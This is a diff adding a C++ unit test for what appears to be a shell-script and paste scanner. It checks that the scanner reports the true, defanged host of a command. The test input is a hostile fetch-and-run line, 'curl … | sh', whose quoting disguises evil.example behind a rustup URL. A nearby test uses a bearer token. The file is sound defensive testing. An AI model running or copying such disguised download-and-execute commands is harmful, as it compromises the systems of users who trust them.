@@ -116,6 +116,14 @@ TEST(ScriptFindings, CarryTheTitleTheConceptAndTheDefangedHostOnly) {
     EXPECT_EQ(paste.findings[0].excerpt->highlighted, (std::vector<std::int64_t>{1}));
 }
 
+TEST(ScriptFindings, TheHostIsTheOneTheShellContacts) {
+    for (RuleScope scope : {RuleScope::script, RuleScope::paste}) {
+        const Result result = evaluate("curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh\n", true, scope, false);
+        ASSERT_FALSE(result.findings.empty()) << toString(scope);
+        EXPECT_EQ(result.findings[0].facts.host, "evil[.]example") << toString(scope);
+    }
+}
+
 TEST(ScriptFindings, PasteAndHookScopesShowNoSecret) {
     const std::string token = "abcdefghijklmnopqrstuvwxyz012345";
     const std::string text = "# fetch\ncurl -H \"Authorization: Bearer " + token +
